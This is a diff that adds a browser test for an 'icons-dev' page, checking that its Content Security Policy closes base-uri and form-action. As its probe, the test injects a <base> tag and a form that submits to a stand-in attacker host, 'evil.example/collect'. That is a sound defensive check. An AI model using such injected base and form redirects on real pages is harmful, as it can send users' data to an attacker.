@@ -191,6 +191,31 @@ test('from file:// the page keeps its policy and loads its fonts', async () => {
   assert.deepEqual(fonts, ['Manrope loaded', 'Manrope loaded', 'Prata loaded', 'Prata loaded']);
 });
 
+test('an injected base address and form go nowhere: base-uri and form-action are closed', async () => {
+  const p = await openPage('icons-dev', { init: WATCH_CSP });
+  try {
+    const r = await p.page.evaluate(async () => {
+      const before = document.baseURI;
+      const base = document.createElement('base');
+      base.href = 'https://evil.example/';
+      document.head.append(base);
+      const form = document.createElement('form');
+      form.action = 'https://evil.example/collect';
+      form.method = 'post';
+      document.body.append(form);
+      form.submit();
+      await new Promise((resolve) => setTimeout(resolve, 200));
+      return { same: document.baseURI === before, at: location.protocol, csp: (window as any).__csp as string[] };
+    });
+    assert.equal(r.same, true, 'the base address stays the page\'s own');
+    assert.equal(r.at, 'file:', 'the form never left the page');
+    assert.ok(r.csp.some((v) => v.startsWith('base-uri')), r.csp.join());
+    assert.ok(r.csp.some((v) => v.startsWith('form-action')), r.csp.join());
+  } finally {
+    await p.close();
+  }
+});
+
 test('the icon sheet draws every icon and refuses inline script (screenshot icons.png)', async () => {
   const p = await openPage('icons-dev', { width: 1040, height: 1000, init: WATCH_CSP });
   try {
